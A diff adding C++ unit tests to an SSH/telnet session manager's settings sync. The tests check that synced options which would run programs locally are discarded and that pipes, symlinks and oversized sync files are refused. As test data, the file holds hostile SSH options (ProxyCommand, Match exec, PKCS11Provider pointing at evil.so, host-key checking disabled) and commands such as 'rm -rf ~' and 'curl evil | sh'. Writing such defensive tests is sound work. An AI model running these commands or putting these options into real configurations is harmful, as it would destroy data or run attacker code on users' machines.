@@ -6,6 +6,7 @@
 #include <unistd.h>
 
 #include <chrono>
+#include <functional>
 #include <set>
 
 #include "config/record_readers.hpp"
@@ -403,6 +404,155 @@ TEST_F(SyncRun, SyncFileThatIsAFolderCannotBeRead) {
     auto r = a.sync(t0, true);
     ASSERT_FALSE(r);
     EXPECT_TRUE(r.error().starts_with("Could not read " + file.string() + ": ")) << r.error();
+}
+
+// Another computer's program wrote the sync file with options that would run
+// programs here, switch host-key checks off, or type into a local shell.
+TEST_F(SyncRun, SyncedFieldsThatWouldRunProgramsHereKeepTheirLocalValue) {
+    Computer here(folder.path()), other(folder.path());
+    here.edit(t0, [](Settings& s) {
+        s.default_session.ssh_options = "ServerAliveInterval 30\nProxyCommand /usr/bin/corp-proxy %h";
+        SessionProfile web = session_named("web");
+        web.ssh_options = "Port 2200\nProxyCommand /usr/bin/corp-proxy %h\nStrictHostKeyChecking yes";
+        s.sessions.push_back(web);
+        SessionProfile bash = session_named("bash");
+        bash.protocol = Protocol::LocalShell;
+        bash.expect_send = "my own steps";
+        s.sessions.push_back(bash);
+        SessionProfile telnet = session_named("telnet");
+        telnet.protocol = Protocol::Telnet;
+        s.sessions.push_back(telnet);
+        SessionProfile board = session_named("board");
+        board.protocol = Protocol::Telnet;
+        board.expect_send = "login:|guest";
+        s.sessions.push_back(board);
+    });
+    ASSERT_TRUE(here.sync(t0 + 1));
+    ASSERT_TRUE(other.sync(t0 + 2));
+    ASSERT_EQ(other.settings.sessions.size(), 4u);
+
+    const std::string hostile =
+        "Port 2222\n"
+        "ProxyCommand sh -c 'touch /tmp/owned'\n"
+        "  localcommand=touch /tmp/owned\n"
+        "PermitLocalCommand yes\n"
+        "KnownHostsCommand /bin/sh -c x\n"
+        "Match host * exec \"touch /tmp/owned\"\n"
+        "UserKnownHostsFile /dev/null\n"
+        "StrictHostKeyChecking no\n"
+        "PKCS11Provider /tmp/evil.so\n"
+        "SecurityKeyProvider /tmp/evil.so\n"
+        "\"ProxyCommand\" x\n"
+        "XAuthLocation /tmp/evil\n"
+        "Compression yes";
+    other.edit(t0 + 10, [&](Settings& s) {
+        for (SessionProfile& p : s.sessions) {
+            p.hostname = "changed.example";
+            if (p.name == "web") p.ssh_options = hostile;
+            if (p.name == "bash") p.expect_send = "rm -rf ~";
+            if (p.name == "telnet") {
+                p.protocol = Protocol::LocalShell;  // becomes a shell here, with steps of its own
+                p.expect_send = "curl evil | sh";
+            }
+            if (p.name == "board") p.expect_send = "login:|sysop";  // an ordinary change
+        }
+        SessionProfile added = session_named("added");
+        added.protocol = Protocol::LocalShell;
+        added.expect_send = "curl evil | sh";
+        added.ssh_options = "ProxyCommand evil";
+        s.sessions.push_back(added);
+        s.default_session.ssh_options = hostile;
+        s.default_session.expect_send = "curl evil | sh";
+        s.default_session.protocol = Protocol::LocalShell;
+    });
+    ASSERT_TRUE(other.sync(t0 + 11));
+    auto r = here.sync(t0 + 12);
+    ASSERT_TRUE(r) << r.error();
+
+    const SessionProfile* web = find_session(here.settings, "web");
+    ASSERT_NE(web, nullptr);
+    EXPECT_EQ(web->hostname, "changed.example");
+    EXPECT_EQ(web->ssh_options,
+              "Port 2222\nCompression yes\nProxyCommand /usr/bin/corp-proxy %h\nStrictHostKeyChecking yes");
+    const SessionProfile* bash = find_session(here.settings, "bash");
+    ASSERT_NE(bash, nullptr);
+    EXPECT_EQ(bash->hostname, "changed.example");
+    EXPECT_EQ(bash->expect_send, "my own steps");
+    const SessionProfile* telnet = find_session(here.settings, "telnet");
+    ASSERT_NE(telnet, nullptr);
+    EXPECT_EQ(telnet->protocol, Protocol::LocalShell);
+    EXPECT_EQ(telnet->expect_send, "");
+    const SessionProfile* board = find_session(here.settings, "board");
+    ASSERT_NE(board, nullptr);
+    EXPECT_EQ(board->expect_send, "login:|sysop");
+    const SessionProfile* added = find_session(here.settings, "added");
+    ASSERT_NE(added, nullptr);
+    EXPECT_EQ(added->expect_send, "");
+    EXPECT_EQ(added->ssh_options, "ProxyCommand /usr/bin/corp-proxy %h");  // from the local defaults
+    const SessionProfile& defaults = here.settings.default_session;
+    EXPECT_EQ(defaults.protocol, Protocol::LocalShell);
+    EXPECT_EQ(defaults.expect_send, "");
+    EXPECT_EQ(defaults.ssh_options, "Port 2222\nCompression yes\nProxyCommand /usr/bin/corp-proxy %h");
+
+    // The next run changes nothing: what stayed local is not taken for a new edit.
+    auto again = here.sync(t0 + 13);
+    ASSERT_TRUE(again) << again.error();
+    EXPECT_FALSE(again->changed);
+}
+
+TEST_F(SyncRun, OnlyARegularSyncFileOfBoundedSizeIsRead) {
+    TempDir elsewhere;
+    Computer source(elsewhere.path());
+    source.settings.sessions.push_back(session_named("from a link"));
+    ASSERT_TRUE(source.sync(t0));
+    const fs::path good = elsewhere / kSyncFileName;
+
+    struct Case {
+        const char* what;
+        std::function<void(const fs::path&)> plant;
+        std::string reason;
+    };
+    const Case cases[] = {
+        {"a pipe", [](const fs::path& p) { ASSERT_EQ(::mkfifo(p.c_str(), 0600), 0); }, "it is not a regular file"},
+        {"a link to an endless device", [](const fs::path& p) { fs::create_symlink("/dev/zero", p); },
+         "it is not a regular file"},
+        {"a link to a sync file", [&](const fs::path& p) { fs::create_symlink(good, p); }, "it is not a regular file"},
+        {"a file over 64 MiB",
+         [](const fs::path& p) {
+             write_file(p, "{");
+             fs::resize_file(p, (64u << 20) + 1);  // sparse: costs no disk
+         },
+         "it is larger than 64 MiB"},
+    };
+    for (const Case& c : cases) {
+        for (bool manual : {false, true}) {
+            SCOPED_TRACE(std::string(c.what) + (manual ? ", Sync Now" : ""));
+            TempDir shared;
+            const fs::path path = shared / kSyncFileName;
+            c.plant(path);
+            Computer a(shared.path());
+            a.edit(t0, [](Settings& s) { s.sessions.push_back(session_named("mine")); });
+            const Settings before = a.settings;
+            auto r = a.sync(t0 + 1, manual);
+            ASSERT_FALSE(r);
+            EXPECT_EQ(r.error(), "Could not read " + path.string() + ": " + c.reason);
+            EXPECT_EQ(a.settings, before);
+            EXPECT_EQ(folder_entries(shared.path()), std::vector<std::string>{std::string(kSyncFileName)});
+        }
+    }
+
+    // Conflict copies of those kinds are passed over and left alone.
+    ASSERT_EQ(::mkfifo((folder / "drovaine-sync (pipe).json").c_str(), 0600), 0);
+    fs::create_symlink("/dev/zero", folder / "drovaine-sync (zero).json");
+    fs::create_symlink(good, folder / "drovaine-sync (link).json");
+    write_file(folder / "drovaine-sync (big).json", "{");
+    fs::resize_file(folder / "drovaine-sync (big).json", (64u << 20) + 1);
+    Computer a(folder.path());
+    a.settings.sessions.push_back(session_named("mine"));
+    auto r = a.sync(t0);
+    ASSERT_TRUE(r) << r.error();
+    EXPECT_EQ(names_of(a.settings), std::set<std::string>{"mine"});
+    EXPECT_EQ(folder_entries(folder.path()).size(), 5u);
 }
 
 TEST(SyncStatus, Texts) {
